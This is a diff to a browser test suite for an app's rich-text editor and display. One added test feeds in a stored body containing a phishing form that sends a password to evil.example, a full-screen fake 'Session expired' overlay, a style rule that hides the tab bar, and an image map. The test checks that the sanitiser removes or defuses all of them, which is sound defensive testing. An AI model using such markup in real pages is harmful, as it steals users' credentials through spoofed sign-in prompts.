@@ -14,8 +14,8 @@ interface Saved {
   summary?: string;
 }
 
-async function openApp(token: string = DEMO_TOKENS.member): Promise<Page> {
-  const page = await openStart(browser, standIn, { token });
+async function openApp(token: string = DEMO_TOKENS.member, phone = false): Promise<Page> {
+  const page = await openStart(browser, standIn, { token }, { phone });
   await page.goto(`${standIn.url}?testing`);
   await page.locator(tabBar).waitFor();
   return page;
@@ -133,7 +133,67 @@ describe('the rich-text editor', () => {
   });
 });
 
+describe('a stored body with lists, underline and a picture', () => {
+  const picture = 'http://media.localhost/media/c/images/p/original';
+  const body = `<p>First</p><ul><li>One</li><li>Two</li></ul><p><u>under</u></p><p><img src="${picture}"></p><p>Last</p>`;
+
+  it('keeps them in the editor when one character changes, on a phone', async () => {
+    const page = await openApp(DEMO_TOKENS.member, true);
+    await page.context().route(picture, (route) =>
+      route.fulfill({
+        contentType: 'image/svg+xml',
+        body: '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"/>',
+      }),
+    );
+    await openEditor(page, body);
+    await page.locator(area).locator('li', { hasText: 'Two' }).waitFor();
+    await page.locator(area).getByText('Last').tap();
+    await page.keyboard.press('End');
+    await page.keyboard.type('!');
+    const note = await saved(page);
+    expect(note.text).toBe(
+      `<p>First</p><ul><li><p>One</p></li><li><p>Two</p></li></ul><p><u>under</u></p><p><img src="${picture}"></p><p>Last!</p>`,
+    );
+    await page.close();
+  });
+});
+
 describe('the rich-text display', () => {
+  it('shows the text of a body with a form, a style sheet, a fixed full-screen paragraph and an image map, none of which reaches the app, on a phone', async () => {
+    const page = await openApp(DEMO_TOKENS.member, true);
+    const away: string[] = [];
+    await page.context().route('https://evil.example/**', (route) => {
+      away.push(route.request().url());
+      return route.fulfill({ body: 'away' });
+    });
+    await openStored(
+      page,
+      '<form action="https://evil.example/steal" method="get"><p>Password</p><input name="password">' +
+        '<button>Send</button></form><style>.yarvo-tab-bar { display: none !important; }</style>' +
+        '<p style="position: fixed; inset: 0; z-index: 99999; background: white">Session expired <a href="https://evil.example/login">sign in</a></p>' +
+        '<p><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" alt="map"></p>' +
+        '<map name="m"><area shape="default" href="https://evil.example/area"></map><p>Last line</p>',
+    );
+    const body = page.locator('.richtext-body');
+    await body.getByText('Last line').waitFor();
+    expect(await body.getByText('Password').count()).toBe(1);
+    expect(await body.locator('form, input, button, style, map, area').count()).toBe(0);
+    expect(await page.locator(tabBar).isVisible()).toBe(true);
+    const notice = body.getByText('Session expired');
+    expect(await notice.evaluate((element) => getComputedStyle(element).position)).toBe('static');
+
+    const hash = await page.evaluate(() => location.hash);
+    const popup = page.waitForEvent('popup');
+    await body.getByText('sign in').tap();
+    // Opened through the in-app browser, never in the app's own page.
+    expect((await popup).url()).toBe('https://evil.example/login');
+    await body.locator('img').tap();
+    expect(await page.evaluate(() => location.hash)).toBe(hash);
+    expect(new URL(page.url()).origin).toBe(new URL(standIn.url).origin);
+    expect(away).toEqual(['https://evil.example/login']);
+    await page.close();
+  });
+
   it('runs nothing of a stored body, shows its braces as text and opens its addresses in the in-app browser', async () => {
     const page = await openApp();
     await page.context().route('http://www.example.org/**', (route) => route.fulfill({ body: 'example' }));
@@ -291,6 +351,20 @@ describe('the journal widgets', () => {
     await expect
       .poll(async () => (await standIn.callAs(DEMO_TOKENS.member, 'journal.entry.check', { _id })).body)
       .toMatchObject({ summary: 'x' });
+    await page.close();
+  });
+
+  it('closes an unchanged dialog when the page is hidden, on a phone, saving nothing', async () => {
+    const page = await openApp(DEMO_TOKENS.member, true);
+    await openStored(page, '<p>Body</p>');
+    await page.locator('.richtext-journal').tap();
+    await page.locator(`${dialog} textarea`).waitFor();
+    await page.evaluate(() => {
+      Object.defineProperty(document, 'hidden', { configurable: true, get: () => true });
+      document.dispatchEvent(new Event('visibilitychange'));
+    });
+    await page.locator(dialog).waitFor({ state: 'detached' });
+    expect((await standIn.calls()).map((call) => call.call)).not.toContain('journal.entry.update');
     await page.close();
   });
 
